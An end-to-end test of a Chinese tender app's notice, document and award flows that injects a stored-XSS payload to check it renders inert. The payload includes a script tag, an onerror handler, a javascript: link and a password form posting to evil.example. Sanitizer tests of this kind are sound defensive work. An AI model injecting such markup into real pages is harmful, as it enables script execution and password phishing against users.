/*
 * Follows one supplier contact through the three tender menus: registering for a notice, signing
 * for a document and opening an award. It is a single test on one session, so the steps build on
 * each other and the windows opened in one part are closed before the next menu is tapped. One
 * notice body is replaced in the server's database beforehand, to show that markup able to run
 * code is drawn without effect.
 */
import { describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import type { Db } from '../server/types';
import { axeFaults } from './a11y';
import { e2eReady, phoneSession, signIn, toast, topWindow, visible } from './flows';
import { screenshot } from './harness';

const ready = e2eReady('the tender flows');

// Script, an event handler, a script address and a form that could pose as the app's own control.
const HOSTILE =
  '<p>公告正文</p><script>window.__pwned = "script"</script>' +
  '<img src="x" onerror="window.__pwned = \'onerror\'">' +
  '<a href="javascript:window.__pwned=\'link\'">查看附件</a>' +
  '<form action="https://evil.example/"><input name="password"><button>提交</button></form>';

/**
 * The same text can stand in more than one place, and a tap fails on several matches, so the first
 * visible one is taken.
 */
async function openMenu(page: Page, label: string): Promise<void> {
  await visible(page.getByText(label, { exact: true }))
    .first()
    .tap();
}

/**
 * The caller names the window it expects on top, so nested windows are closed in order, the detail
 * before its list.
 */
async function back(page: Page, id: string): Promise<void> {
  await topWindow(page, id).getByRole('button', { name: '返回' }).tap();
}

describe.skipIf(!ready)('tenders', () => {
  const session = phoneSession({ skipGuide: true });

  it('contact01 registers for a tender, signs for a paid document and opens an award in its publicity period', async () => {
    const { page } = session.phone;
    const db = (session.app.server as unknown as { kq: { db: Db } }).kq.db;
    // Written straight to the database of the running app, and before the notice is opened, so
    // that the detail shows this body.
    db.prepare("UPDATE tender_docs SET content = ? WHERE docid = 'BID002'").run(HOSTILE);
    await signIn(page, 'contact01');
    await visible(page.locator('button.home__entry')).first().waitFor();

    // Notices: the seller's rows with their badges; a notice signed for opens registration.
    await openMenu(page, '招标信息');
    const notices = page.locator('section[data-window-id="buyer_bid_list_sub"] button.tender-row');
    await expect.poll(() => notices.count()).toBeGreaterThanOrEqual(10);
    // Rows are picked by title and not by position, so the order of the list does not matter.
    const bid002 = notices.filter({ hasText: '滨江大厦商品混凝土采购招标公告' });
    expect(await bid002.locator('.kq-tender-badge').textContent()).toBe('已签收');
    expect(await bid002.locator('.tender-row__status').textContent()).toBe('报名中');
    await screenshot(page, 'tender-notices');
    expect(await axeFaults(page)).toEqual([]);
    await bid002.tap();

    // Looked up again at each use, because the detail reopens after registration.
    const detail = () => topWindow(page, 'seller_bid_detail');
    await detail().getByText('公告正文').waitFor();
    // The hostile body is drawn inert: nothing ran, no handler, no script address, no form.
    const body = detail().locator('.kq-rich');
    expect(await body.locator('script, form, input, [onerror]').count()).toBe(0);
    // The link keeps its place but has lost its address. It is tapped all the same, so that the
    // flag is read after a script, an image error and a link have each had their chance to set it.
    expect(await body.locator('a').getAttribute('href')).toBeNull();
    await body.locator('a').tap();
    expect(await page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned)).toBeUndefined();
    await screenshot(page, 'tender-notice-detail');
    expect(await axeFaults(page)).toEqual([]);

    await detail().getByRole('button', { name: '报名', exact: true }).tap();
    await visible(page.getByText('是否确认报名？')).waitFor();
    await visible(page.getByRole('button', { name: '是', exact: true })).tap();
    await toast(page, '报名成功');
    // The detail reopened on what the server now holds.
    await detail().locator('.tender-detail__state', { hasText: '已报名' }).waitFor();
    // Counted only after the new state is shown, since a count does not wait. The exact name keeps
    // a longer label that contains these characters from matching.
    expect(await detail().getByRole('button', { name: '报名', exact: true }).count()).toBe(0);
    await back(page, 'seller_bid_detail');
    await back(page, 'seller_bid_list');

    // Documents: an unpaid fee stops the signing before anything is sent; a paid one signs.
    await openMenu(page, '招标文件');
    const docs = page.locator('section[data-window-id="seller_doc_list_sub"] button.tender-row');
    await expect.poll(() => docs.count()).toBeGreaterThanOrEqual(8);
    await docs.filter({ hasText: '城东花园一期钢筋采购招标文件' }).tap();
    const doc = () => topWindow(page, 'seller_doc_detail');
    await doc().getByText('【签收后查看】').first().waitFor();
    await doc().getByRole('button', { name: '签收', exact: true }).tap();
    await toast(page, '请先缴纳标书费！若已经缴纳，请联系招标方');
    await back(page, 'seller_doc_detail');

    await docs.filter({ hasText: '滨江大厦商品混凝土采购招标文件' }).tap();
    // The same lookup now finds the second document: the first was closed by going back, and its
    // refused signing left no question open.
    await doc().getByRole('button', { name: '签收', exact: true }).waitFor();
    await screenshot(page, 'tender-document-unsigned');
    await doc().getByRole('button', { name: '签收', exact: true }).tap();
    await visible(page.getByText('是否确认签收？')).waitFor();
    expect(await axeFaults(page)).toEqual([]);
    await visible(page.getByRole('button', { name: '是', exact: true })).tap();
    await toast(page, '签收成功');
    await doc().locator('.tender-detail__state', { hasText: '已签收' }).waitFor();
    // The contact's phone link is checked once the signed state has appeared, as the page is drawn
    // anew from that point.
    expect(await doc().locator('a[href="tel:13900000007"]').count()).toBe(1);
    await screenshot(page, 'tender-document-signed');
    await back(page, 'seller_doc_detail');
    await back(page, 'seller_doc_list');

    // Awards: one not yet in publicity only says so; one in publicity opens with its candidates.
    await openMenu(page, '中标公示');
    const awards = page.locator('section[data-window-id="seller_doc_result_list_sub"] button.tender-row');
    await expect.poll(() => awards.count()).toBeGreaterThanOrEqual(6);
    await screenshot(page, 'tender-awards');
    expect(await axeFaults(page)).toEqual([]);
    await awards.filter({ hasText: '城东花园一期钢筋采购中标候选人公示' }).tap();
    await toast(page, '尚未进入公示期');
    // The refused award opened no window, so the list is still on top and the next row can be
    // tapped at once.
    await awards.filter({ hasText: '滨江大厦商品混凝土采购中标候选人公示' }).tap();
    const award = topWindow(page, 'seller_doc_result_detail');
    await award.getByText('中标候选单位').waitFor();
    // Badges and suppliers are compared as ordered lists, which ties the first rank to the first
    // name. Only the badges are polled; the names are read once the badges are there.
    await expect
      .poll(() => award.locator('li .kq-tender-badge').allTextContents())
      .toEqual(['第一名', '第二名', '第三名']);
    expect(await award.locator('li .award__supplier').allTextContents()).toEqual([
      '华东建材有限公司',
      '江南钢铁贸易有限公司',
      '新城水泥制品厂',
    ]);
    await screenshot(page, 'tender-award-detail');
    // The toast of the refused tap is not part of this screen.
    await expect.poll(() => visible(page.locator('.van-toast')).count(), { timeout: 6000 }).toBe(0);
    expect(await axeFaults(page)).toEqual([]);
    expect(session.phone.pageErrors).toEqual([]);
  });
});
